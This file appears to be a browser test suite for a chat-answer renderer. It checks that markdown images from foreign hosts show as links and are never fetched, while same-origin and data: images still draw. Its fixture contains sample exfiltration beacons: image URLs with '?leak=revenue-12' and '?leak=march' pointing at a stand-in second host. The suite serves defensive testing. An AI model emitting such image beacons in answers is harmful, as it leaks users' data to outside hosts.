// Images in answers and reports, in Chromium: the answer draws on a page served from one loopback
// origin, and a second loopback origin stands for any other host. An image from elsewhere must
// never be requested (its address could carry data out); it shows as a link instead. Images of the
// page's own origin and data: images still draw.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { chromium, type Browser, type Page } from 'playwright-core';
import type {} from './answersHarness';
import { buildAnswersHarness } from './buildAnswersHarness';
import { CHROMIUM_ARGS } from './harness';

// A 1 × 1 PNG.
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

interface Site {
  server: Server;
  origin: string;
  seen: string[];
}

function startSite(page: string): Promise<Site> {
  const seen: string[] = [];
  const server = createServer((req, res) => {
    seen.push(req.url ?? '');
    if (req.url === '/') return res.writeHead(200, { 'Content-Type': 'text/html' }).end(page);
    res.writeHead(200, { 'Content-Type': 'image/png' }).end(PIXEL);
  });
  return new Promise((ok) =>
    server.listen(0, '127.0.0.1', () => ok({ server, seen, origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}` })),
  );
}

let browser: Browser;
let page: Page;
let own: Site;
let other: Site;

beforeAll(async () => {
  const harness = await buildAnswersHarness();
  own = await startSite('<!doctype html><html><head><meta charset="utf-8"></head><body><div id="root"></div></body></html>');
  other = await startSite('');
  browser = await chromium.launch({ executablePath: '/usr/bin/chromium', args: CHROMIUM_ARGS });
  const context = await browser.newContext({ viewport: { width: 900, height: 600 } });
  await context.route(/^https?:\/\/(?!127\.0\.0\.1[:/])/, (route) => route.abort('blockedbyclient'));
  page = await context.newPage();
  await page.goto(`${own.origin}/`);
  await page.addStyleTag({ content: harness.style });
  await page.addScriptTag({ content: harness.script });
});

afterAll(async () => {
  await browser?.close();
  await new Promise((ok) => own?.server.close(ok));
  await new Promise((ok) => other?.server.close(ok));
});

const answer = (origin: string, tag: string) =>
  [
    'Revenue grew **12 %** in March.',
    '',
    `![chart](${origin}/beacon.png?leak=revenue-12)`,
    '',
    `Inline ![tracker](${origin}/inline.png?leak=march) and ![logo](/own-logo.png?draw=${tag}) and ![dot](data:image/png;base64,${PIXEL.toString('base64')}).`,
  ].join('\n');

async function drawnImages(): Promise<{ images: string[]; links: { href: string; text: string }[] }> {
  await page.waitForTimeout(300);
  return page.evaluate(() => ({
    images: [...document.querySelectorAll('#root img')].map((img) => (img as HTMLImageElement).src.slice(0, 40)),
    links: [...document.querySelectorAll('#root a.image-link')].map((a) => ({
      href: (a as HTMLAnchorElement).href,
      text: a.textContent ?? '',
    })),
  }));
}

describe('an image from another host', () => {
  test.each([
    ['a finished answer', (md: string) => window.__answers.answer(md)],
    ['a streaming answer', (md: string) => window.__answers.answer(md, true)],
    ['a report', (md: string) => window.__answers.report(md, 'Monthly report')],
  ])('in %s is a link and is never requested', async (name, draw) => {
    other.seen.length = 0;
    own.seen.length = 0;
    const tag = name.replace(/ /g, '-');
    await page.evaluate(draw, answer(other.origin, tag));
    const drawn = await drawnImages();
    expect(drawn.links).toEqual([
      { href: `${other.origin}/beacon.png?leak=revenue-12`, text: 'chart' },
      { href: `${other.origin}/inline.png?leak=march`, text: 'tracker' },
    ]);
    expect(drawn.images).toEqual([
      `${own.origin}/own-logo.png?draw=${tag}`.slice(0, 40),
      `data:image/png;base64,${PIXEL.toString('base64')}`.slice(0, 40),
    ]);
    expect(other.seen).toEqual([]);
    expect(own.seen).toContain(`/own-logo.png?draw=${tag}`);
    await page.screenshot({ path: `${process.env.VELMORA_SHOTS ?? '/tmp'}/answer-images-${tag}.png` });
  });
});
